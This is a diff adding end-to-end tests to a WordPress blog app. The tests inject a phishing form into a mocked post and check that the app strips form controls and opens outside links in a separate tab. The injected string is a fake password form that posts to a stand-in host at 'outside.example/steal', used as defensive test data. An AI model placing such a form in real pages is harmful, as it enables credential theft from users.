@@ -1,3 +1,4 @@
+import { answers } from './support/answers';
 import { AppPage, useApp } from './support/app';
 import {
   injectedScriptRan,
@@ -268,5 +269,52 @@ describe('hostile HTML from the site', () => {
     expect(await page.locator('.page-body script').count()).toBe(0);
     await settledOnTop(app.page, 'page-blog-custom-page');
     expect(await injectedScriptRan(app.page)).toBe(false);
+  });
+});
+
+describe('a post holding an outside form and outside links', () => {
+  const app = useApp();
+  const OUTSIDE = 'https://outside.example/';
+  const PHISHING =
+    `<form action="${OUTSIDE}steal" method="post"><label>Password <input type="password" ` +
+    `name="p"></label><button>Log in again</button></form>` +
+    `<p>Read <a href="${OUTSIDE}page">the outside page</a>.</p>`;
+
+  beforeAll(async () => {
+    // The site's own answer, with the form and the link put into its first post.
+    await app.answer(
+      rest('posts*'),
+      answers.altered((posts) =>
+        (posts as { content: { rendered: string } }[]).map((post, index) =>
+          index === 0 ? { ...post, content: { rendered: PHISHING + post.content.rendered } } : post,
+        ),
+      ),
+    );
+    await app.context.route(`${OUTSIDE}**`, (route) =>
+      route.fulfill({ contentType: 'text/html', body: '<title>Outside</title>' }),
+    );
+    await openBlogMenu(app.page);
+    await openRow(app.page, 'wordpress-menu-page', 'Recent Posts', 'page-blog-feed');
+    await topScreen(app.page, 'page-blog-feed').locator('ion-card ion-button').first().click();
+    await settled(app.page, 'page-blog-post');
+  });
+
+  it('keeps no form and no form control, only their text', async () => {
+    const body = topScreen(app.page, 'page-blog-post').locator('.post-body');
+    expect(await body.locator('form, input, button, label').count()).toBe(0);
+    expect(await body.innerText()).toContain('Password');
+  });
+
+  it('opens an outside link in a tab of its own, and the app stays on the post', async () => {
+    const appAddress = app.page.url();
+    const opened = app.context.waitForEvent('page');
+    await topScreen(app.page, 'page-blog-post')
+      .locator('.post-body a', { hasText: 'the outside page' })
+      .click();
+    const tab = await opened;
+    await tab.waitForURL(`${OUTSIDE}page`);
+    expect(app.page.url()).toBe(appAddress);
+    await settled(app.page, 'page-blog-post');
+    await tab.close();
   });
 });
